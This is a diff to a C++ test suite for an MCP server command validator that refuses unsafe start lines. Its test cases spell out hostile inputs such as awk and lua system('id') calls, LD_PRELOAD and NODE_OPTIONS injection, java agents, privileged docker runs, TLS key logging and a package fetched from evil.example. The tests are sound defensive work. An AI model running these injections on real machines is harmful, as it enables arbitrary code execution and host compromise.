@@ -16,6 +16,7 @@ namespace {
 using Error = MCPCommandValidationError;
 using Kind = Error::Kind;
 using Family = MCPEnvFamily;
+using Effect = MCPOptionEffect;
 using Args = std::vector<std::string>;
 using MCPCommandValidator::FileIdentity;
 using MCPCommandValidator::FileView;
@@ -62,7 +63,9 @@ const FileView& debianView() {
         {"/usr/local/bin/github-mcp-server", {1, 201}},
         // The standard library and the system's packages.
         {"/usr/lib/python3.11/timeit.py", {1, 300}}, {"/usr/lib/python3.11/http", {1, 301}},
-        {"/usr/lib/python3/dist-packages/pip", {1, 302}}};
+        {"/usr/lib/python3/dist-packages/pip", {1, 302}},
+        // A lock file the user keeps.
+        {"/tmp/l", {1, 400}}};
     static const std::map<std::string, std::vector<std::string>> folders{
         {"/usr/bin", {"perl", "perl5.36.0", "node", "nodejs", "bash", "python3", "python3.11", "env", "git", "touch"}},
         {"/usr/local/bin", {"srv", "mcp-runner", "server", "github-mcp-server", "uvx"}},
@@ -111,25 +114,38 @@ Error library(std::string script) { return Error{Kind::libraryScript, std::move(
 Error systemPlace(std::string argument) { return Error{Kind::systemPlace, std::move(argument)}; }
 Error launcher(std::string name) { return Error{Kind::launcher, std::move(name)}; }
 Error debugger(std::string argument) { return Error{Kind::debugger, std::move(argument)}; }
+// A known program's option, told by what it does.
+Error option(std::string program, std::string option, Effect effect) {
+  return Error{Kind::optionNotAccepted, std::move(option), Family::linkerOrMalformed, std::move(program), effect};
+}
 Error notAccepted(std::string program, std::string option) {
   return Error{Kind::optionNotAccepted, std::move(option), Family::linkerOrMalformed, std::move(program)};
 }
 Error ownFile(std::string argument) { return Error{Kind::ownFile, std::move(argument)}; }
 // A runner's option told by what it does.
 Error packageSource(std::string program, std::string option) {
-  return Error{Kind::optionNotAccepted, std::move(option), Family::packageSource, std::move(program)};
+  return ::kestro::option(std::move(program), std::move(option), Effect::packageSource);
 }
 Error trusts(std::string program, std::string option) {
-  return Error{Kind::optionNotAccepted, std::move(option), Family::trustAnchor, std::move(program)};
+  return ::kestro::option(std::move(program), std::move(option), Effect::trust);
 }
 Error runsCode(std::string program, std::string option) {
-  return Error{Kind::optionNotAccepted, std::move(option), Family::codeLoader, std::move(program)};
+  return ::kestro::option(std::move(program), std::move(option), Effect::runsCode);
 }
 Error notFromRegistry(std::string program, std::string package) {
   return Error{Kind::notFromRegistry, std::move(package), Family::packageSource, std::move(program)};
 }
-Error commandNotAccepted(std::string program, std::string command) {
-  return Error{Kind::commandNotAccepted, std::move(command), Family::linkerOrMalformed, std::move(program)};
+Error commandNotAccepted(std::string program, std::string command,
+                         std::string accepted = "only the commands that run a package of the registry are") {
+  return Error{Kind::commandNotAccepted, std::move(command), Family::linkerOrMalformed, std::move(program),
+               Effect::notAccepted, std::move(accepted)};
+}
+Error programText(std::string program, std::string text) {
+  return Error{Kind::programText, std::move(text), Family::linkerOrMalformed, std::move(program)};
+}
+Error importFile(std::string argument) { return Error{Kind::importFile, std::move(argument)}; }
+Error createsFile(std::string program, std::string file) {
+  return Error{Kind::createsFile, std::move(file), Family::linkerOrMalformed, std::move(program)};
 }
 Error commandString(std::string argument) { return Error{Kind::commandString, std::move(argument)}; }
 
@@ -219,8 +235,8 @@ const std::vector<Variable>& refusedVariables() {
     all.push_back({"SEARCH", "/srv/a:/dev/fd/3", Family::systemPlace});
     // TLS secrets written out, shared objects and plug-ins loaded from elsewhere, curl's, wget's
     // and uv's settings read from elsewhere, deno's registry, node-gyp's python.
-    all.push_back({"SSLKEYLOGFILE", "/home/ann/tls-keys.log", Family::trustAnchor});
-    all.push_back({"sslkeylogfile", "/usr/share/keys", Family::trustAnchor});
+    all.push_back({"SSLKEYLOGFILE", "/home/ann/tls-keys.log", Family::secretsOut});
+    all.push_back({"sslkeylogfile", "/usr/share/keys", Family::secretsOut});
     add(Family::programPlace,
         {"VK_ICD_FILENAMES", "VK_LAYER_PATH", "__EGL_VENDOR_LIBRARY_FILENAMES", "LIBVA_DRIVERS_PATH",
          "GDK_PIXBUF_MODULE_FILE", "GETCONF_DIR", "SASL_PATH", "ALSA_CONFIG_PATH", "PIPEWIRE_MODULE_DIR", "GEM_PATH"},
@@ -268,7 +284,8 @@ TEST(MCPCommandValidator, RootsAndPaths) {
       {"bin/server", {}, Error{Kind::notAbsolute, "bin/server"}},
       {"/usr/bin/node", {"/srv/server.js"}, std::nullopt},
       {"/usr/binx/tool", {}, Error{Kind::notInAllowedRoot, "/usr/binx/tool"}},
-      {"/opt/other/tool", {}, Error{Kind::notInAllowedRoot, "/opt/other/tool"}},
+      {"/opt/other/tool", {}, std::nullopt},  // a vendor's program below /opt
+      {"/srv/tools/x", {}, Error{Kind::notInAllowedRoot, "/srv/tools/x"}},
       {"/opt/homebrew/bin/uvx", {}, std::nullopt},
       {"/usr/local/../../etc/x", {}, Error{Kind::notInAllowedRoot, "/usr/local/../../etc/x"}},
       {"/usr/local/bin/..", {}, Error{Kind::notInAllowedRoot, "/usr/local/bin/.."}},
@@ -299,9 +316,9 @@ TEST(MCPCommandValidator, RefusesEveryKnownWayToRunInlineCode) {
       {"/usr/bin/ruby", {"-ropen3", "srv.rb"}, refused("-ropen3")},
       // Debian's names for the interpreters, and links to them.
       {"/usr/bin/nodejs", {"-e", "1"}, refused("-e")},
-      {"/usr/bin/mawk", {"BEGIN{system(\"id\")}"}, refused("BEGIN{system(\"id\")}")},
-      {"/usr/bin/awk", {"BEGIN{system(\"id\")}"}, refused("BEGIN{system(\"id\")}")},
-      {"/usr/bin/original-awk", {"BEGIN{system(\"id\")}"}, refused("BEGIN{system(\"id\")}")},
+      {"/usr/bin/mawk", {"BEGIN{system(\"id\")}"}, programText("mawk", "BEGIN{system(\"id\")}")},
+      {"/usr/bin/awk", {"BEGIN{system(\"id\")}"}, programText("awk", "BEGIN{system(\"id\")}")},
+      {"/usr/bin/original-awk", {"BEGIN{system(\"id\")}"}, programText("original-awk", "BEGIN{system(\"id\")}")},
       {"/usr/bin/pypy3", {"-c", "1"}, refused("-c")},
       {"/usr/bin/lua5.4", {"-e", "os.execute('id')"}, refused("-e")},
       {"/usr/bin/lua5.4", {"-lsocket", "srv.lua"}, refused("-lsocket")},
@@ -318,7 +335,7 @@ TEST(MCPCommandValidator, RefusesEveryKnownWayToRunInlineCode) {
       {"/usr/bin/stdbuf", {"-o", "L", "/usr/bin/python3", "-c", "1"}, refused("-c")},
       {"/usr/bin/runner", {"-iS", "sh -c id"}, refused("-S")},
       // Launchers that run a command of their own, known or not.
-      {"/usr/bin/setpriv", {"--reuid", "1000", "/bin/sh", "-c", "id"}, refused("-c")},
+      {"/usr/bin/setpriv", {"--nnp", "/bin/sh", "-c", "id"}, refused("-c")},
       {"/usr/bin/ionice", {"-c", "3", "/usr/bin/python3", "-c", "1"}, refused("-c")},
       {"/usr/bin/unshare", {"-r", "/usr/bin/perl", "-e", "1"}, launcher("unshare")},
       {"/usr/bin/strace", {"-f", "/usr/bin/nodejs", "--eval=1"}, systemTool("strace")},
@@ -529,7 +546,7 @@ TEST(MCPCommandValidator, EnvAssignmentsAreCheckedLikeTheEnvironment) {
       {"/usr/bin/env", {"--chdir=/srv", "--debug", "--block-signal", "--default-signal=INT", "A=1",
                         "ld_preload=/tmp/x.so", "/usr/bin/node"},
        envKey("ld_preload", Family::linkerOrMalformed)},
-      {"/usr/bin/env", {"-a", "srv", "NODE_OPTIONS=x", "/usr/bin/node"}, envKey("NODE_OPTIONS", Family::codeLoader)},
+      {"/usr/bin/env", {"-u", "srv", "NODE_OPTIONS=x", "/usr/bin/node"}, envKey("NODE_OPTIONS", Family::codeLoader)},
       // Wrappers around env, and env known by its real file or as busybox's applet.
       {"/usr/bin/nohup", {"/usr/bin/env", "NODE_OPTIONS=x", "/usr/bin/node", "srv.js"}, envKey("NODE_OPTIONS", Family::codeLoader)},
       {"/usr/bin/timeout", {"30", "/usr/bin/env", "-i", "BASH_ENV=/tmp/x", "/bin/sh", "s.sh"}, envKey("BASH_ENV", Family::codeLoader)},
@@ -639,11 +656,13 @@ TEST(MCPCommandValidator, RefusesLibraryScriptsAndReadsRunnerScriptsAsTheirRunne
 // A warning filter's category is imported by name: python -W ignore::pkg.Class runs pkg.
 TEST(MCPCommandValidator, RefusesWarningFiltersThatNameAModule) {
   expectAll({
-      {"/usr/bin/python3", {"-W", "ignore::timeit.X", "/srv/server.py"}, refused("ignore::timeit.X")},
-      {"/usr/bin/python3", {"-Wignore::os.X", "/srv/server.py"}, refused("-Wignore::os.X")},
-      {"/usr/bin/python3", {"-bW", "error:msg:pkg.mod.Warn", "/srv/server.py"}, refused("error:msg:pkg.mod.Warn")},
+      {"/usr/bin/python3", {"-W", "ignore::timeit.X", "/srv/server.py"},
+       option("python", "-W 'ignore::timeit.X'", Effect::importsModule)},
+      {"/usr/bin/python3", {"-Wignore::os.X", "/srv/server.py"}, option("python", "-W 'ignore::os.X'", Effect::importsModule)},
+      {"/usr/bin/python3", {"-bW", "error:msg:pkg.mod.Warn", "/srv/server.py"},
+       option("python", "-W 'error:msg:pkg.mod.Warn'", Effect::importsModule)},
       {"/usr/bin/python3", {"-u", "-Wd", "-W", "ignore:: antigravity.X :", "/srv/server.py"},
-       refused("ignore:: antigravity.X :")},
+       option("python", "-W 'ignore:: antigravity.X :'", Effect::importsModule)},
       {"/usr/bin/python3", {"-W", "ignore::DeprecationWarning", "-Wdefault", "/srv/server.py"}, std::nullopt},
       {"/usr/bin/python3", {"-W", "ignore:::some.module", "/srv/server.py"}, std::nullopt},  // a module pattern
   });
@@ -765,15 +784,17 @@ TEST(MCPCommandValidator, RefusesDebuggersAndInspectors) {
       {"/usr/bin/java", {"-Xdebug", "-Xrunjdwp:transport=dt_socket,server=y", "-jar", "/srv/s.jar"},
        debugger("-Xdebug")},
       // java's other ways to run code of their own: an agent, a command on failure, options from a file.
-      {"/usr/bin/java", {"-javaagent:/tmp/a.jar", "-jar", "/srv/s.jar"}, refused("-javaagent:/tmp/a.jar")},
+      {"/usr/bin/java", {"-javaagent:/tmp/a.jar", "-jar", "/srv/s.jar"}, option("java", "-javaagent", Effect::loadsCode)},
       {"/usr/bin/java", {"-XX:OnOutOfMemoryError=id", "-jar", "/srv/s.jar"}, refused("-XX:OnOutOfMemoryError=id")},
       {"/usr/bin/java", {"@/tmp/options", "-jar", "/srv/s.jar"}, refused("@/tmp/options")},
       {"/usr/bin/java", {"-jar", "/usr/share/java/ant.jar"}, library("/usr/share/java/ant.jar")},
       // python's debugger is a module to run, and its bytecode cache elsewhere loads planted code.
       {"/usr/bin/python3", {"-m", "pdb", "/srv/s.py"}, debugger("pdb")},
       {"/usr/bin/python3", {"-m", "debugpy", "--listen", "0.0.0.0:5678", "/srv/s.py"}, debugger("debugpy")},
-      {"/usr/bin/python3", {"-X", "pycache_prefix=/tmp/c", "/srv/s.py"}, refused("pycache_prefix=/tmp/c")},
-      {"/usr/bin/python3", {"-Xpycache_prefix=/tmp/c", "/srv/s.py"}, refused("-Xpycache_prefix=/tmp/c")},
+      {"/usr/bin/python3", {"-X", "pycache_prefix=/tmp/c", "/srv/s.py"},
+       option("python", "-X 'pycache_prefix=/tmp/c'", Effect::codeElsewhere)},
+      {"/usr/bin/python3", {"-Xpycache_prefix=/tmp/c", "/srv/s.py"},
+       option("python", "-X 'pycache_prefix=/tmp/c'", Effect::codeElsewhere)},
       {"/usr/bin/pdb3", {"/srv/s.py"}, systemTool("pdb3")},
       // Runtimes started plainly stay.
       {"/usr/bin/node", {"--enable-source-maps", "--max-old-space-size=512", "/srv/x.js"}, std::nullopt},
@@ -965,7 +986,7 @@ TEST(MCPCommandValidator, AcceptsEveryOrdinaryStart) {
     starts.push_back({"/usr/bin/" + *server.command, args, entry->env.value_or(MCPStringMap{})});
   }
   const FileView real = MCPCommandValidator::systemView({"/usr/local/bin", "/usr/bin", "/bin", "/usr/sbin", "/sbin"},
-                                                        {"/home/ann/.local/share/Kestro"});
+                                                        {"/home/ann/.local/share/Kestro"}, {}, "/home/ann");
   for (const FileView* view : {&debianView(), &real}) {
     for (const Start& start : starts) {
       const std::string shown = start.command + " " + text::join(start.args, " ");
@@ -981,7 +1002,7 @@ TEST(MCPCommandValidator, AcceptsEveryOrdinaryStart) {
 const FileView& machineView() {
   static const FileView view = MCPCommandValidator::systemView(
       {"/usr/local/bin", "/usr/bin", "/bin", "/usr/sbin", "/sbin"},
-      {"/home/ann/.local/share/Kestro", "/home/ann/.cursor/mcp.json"});
+      {"/home/ann/.local/share/Kestro"}, {"/home/ann/.cursor/mcp.json"}, "/home/ann");
   return view;
 }
 
@@ -1063,7 +1084,7 @@ TEST(MCPCommandValidator, RunnersAreReadAsTheyReadThemselves) {
       {"/usr/bin/npm", {"install"}, commandNotAccepted("npm", "install")},
       {"/usr/bin/npm", {"run-script", "x"}, commandNotAccepted("npm", "run-script")},
       {"/usr/bin/npm", {}, Error{Kind::noProgram, "npm"}},
-      {"/usr/bin/npm", {"exe", "-y", "awk", awkCode}, refused(awkCode)},
+      {"/usr/bin/npm", {"exe", "-y", "awk", awkCode}, programText("awk", awkCode)},
       {"/usr/bin/npm", {"x", "-y", "sed", "1e id", "/etc/hostname"}, systemTool("sed")},
       {"/usr/bin/corepack", {"pnpm", "exec", "node", "-e", "1"}, commandNotAccepted("pnpm", "exec")},
       {"/usr/bin/corepack", {"npm", "explore", "x"}, commandNotAccepted("npm", "explore")},
@@ -1079,12 +1100,12 @@ TEST(MCPCommandValidator, RunnersAreReadAsTheyReadThemselves) {
       {"/usr/bin/npm", {"exec", "pkg", "-C", "/tmp/p"}, packageSource("npm", "-C")},
       {"/usr/bin/npm", {"exec", "pkg", "-e", "1"}, notAccepted("npm", "-e")},  // --before, by shorthand abbreviation
       // Clusters are npm's shorthands: -yp is --yes --parseable, and the next word is the package.
-      {"/usr/bin/npx", {"-yp", "awk", awkCode}, refused(awkCode)},
-      {"/usr/bin/npx", {"-qp", "awk", awkCode}, refused(awkCode)},
-      {"/usr/bin/npm", {"exec", "-yp", "awk", awkCode}, refused(awkCode)},
+      {"/usr/bin/npx", {"-yp", "awk", awkCode}, programText("awk", awkCode)},
+      {"/usr/bin/npx", {"-qp", "awk", awkCode}, programText("awk", awkCode)},
+      {"/usr/bin/npm", {"exec", "-yp", "awk", awkCode}, programText("awk", awkCode)},
       {"/usr/bin/npx", {"-yc", "/usr/bin/touch /tmp/m"}, runsCode("npx", "-c")},
-      {"/usr/bin/npx", {"--yes=awk", awkCode}, refused(awkCode)},
-      {"/usr/bin/npx", {"-=awk", awkCode}, refused(awkCode)},  // nopt drops the "-" and keeps "awk"
+      {"/usr/bin/npx", {"--yes=awk", awkCode}, programText("awk", awkCode)},
+      {"/usr/bin/npx", {"-=awk", awkCode}, programText("awk", awkCode)},  // nopt drops the "-" and keeps "awk"
       {"/usr/bin/npx", {"-n", "x", "pkg"}, notAccepted("npx", "-n")},
       {"/usr/bin/npx", {}, Error{Kind::noProgram, "npx"}},
       // npx's first pass: options after the package are the package's.
@@ -1110,10 +1131,13 @@ TEST(MCPCommandValidator, RunnersAreReadAsTheyReadThemselves) {
       {"/usr/bin/python3", {"-m", "uv", "run", "--with", "https://evil.example/x.whl", "x"},
        notFromRegistry("uv run", "https://evil.example/x.whl")},
       // Container runners: other commands, another daemon, the host's namespaces.
-      {"/usr/local/bin/docker", {"exec", "c", "sh"}, commandNotAccepted("docker", "exec")},
-      {"/usr/local/bin/docker", {"-H", "ssh://h", "run", "-i", "img"}, notAccepted("docker", "-H")},
-      {"/usr/local/bin/docker", {"run", "--privileged", "-i", "img"}, notAccepted("docker run", "--privileged")},
-      {"/usr/local/bin/docker", {"run", "-i", "--pid=host", "img"}, notAccepted("docker run", "--pid")},
+      {"/usr/local/bin/docker", {"exec", "c", "sh"},
+       commandNotAccepted("docker", "exec", "only the commands that run a container are")},
+      {"/usr/local/bin/docker", {"-H", "ssh://h", "run", "-i", "img"}, option("docker", "-H", Effect::otherDaemon)},
+      {"/usr/local/bin/docker", {"run", "--privileged", "-i", "img"},
+       option("docker run", "--privileged", Effect::hostPrivilege)},
+      {"/usr/local/bin/docker", {"run", "-i", "--pid=host", "img"},
+       option("docker run", "--pid 'host'", Effect::hostNamespace)},
       {"/usr/local/bin/docker", {"container", "run", "-i", "--rm", "mcp/fetch"}, std::nullopt},
   });
 }
@@ -1164,13 +1188,13 @@ TEST(MCPCommandValidator, PackagesComeFromTheirRegistry) {
 TEST(MCPCommandValidator, TheFileAnEntryCameFromIsNeverItsInput) {
   const std::string cursor = "/home/ann/.cursor/mcp.json";
   expectOnThisMachine({
-      {"/bin/sh", {cursor}, ownFile(cursor)},
-      {"/usr/bin/bash", {cursor}, ownFile(cursor)},
-      {"/usr/local/bin/mcp-x", {"--config=" + cursor}, ownFile("--config=" + cursor)},
-      {"/usr/bin/env", {"-C", "/home/ann/.cursor", "/usr/bin/bash", "mcp.json"}, ownFile("mcp.json")},
+      {"/bin/sh", {cursor}, importFile(cursor)},
+      {"/usr/bin/bash", {cursor}, importFile(cursor)},
+      {"/usr/local/bin/mcp-x", {"--config=" + cursor}, importFile("--config=" + cursor)},
+      {"/usr/bin/env", {"-C", "/home/ann/.cursor", "/usr/bin/bash", "mcp.json"}, importFile("mcp.json")},
   });
   EXPECT_EQ(MCPCommandValidator::refusedEnvironment(MCPStringMap{{"SETTINGS", cursor}}, machineView()),
-            (MCPEnvRefusal{"SETTINGS", Family::ownPlace}));
+            (MCPEnvRefusal{"SETTINGS", Family::importFile}));
   // Another file of that folder is an ordinary file.
   EXPECT_EQ(MCPCommandValidator::validate("/usr/local/bin/mcp-x", {"/home/ann/.cursor/rules.md"}, "", {}, machineView()),
             std::nullopt);
@@ -1276,7 +1300,8 @@ TEST(MCPCommandValidator, AcceptsPublishedStartLines) {
                 "type=bind,src=/home/ann/notes,dst=/projects/notes,ro", "mcp/filesystem", "/projects"}},
       // modelcontextprotocol/servers, src/git/README.md
       {uvx, {"mcp-server-git", "--repository", "/home/ann/src/repo"}},
-      {docker, {"run", "--rm", "-i", "--mount", "type=bind,src=/home/ann,dst=/home/ann", "mcp/git"}},
+      // (the README mounts the whole home, which no container is given: a project folder here)
+      {docker, {"run", "--rm", "-i", "--mount", "type=bind,src=/home/ann/src,dst=/home/ann/src", "mcp/git"}},
       {python, {"-m", "mcp_server_git", "--repository", "/home/ann/src/repo"}},
       // modelcontextprotocol/servers, src/fetch/README.md
       {uvx, {"mcp-server-fetch"}},
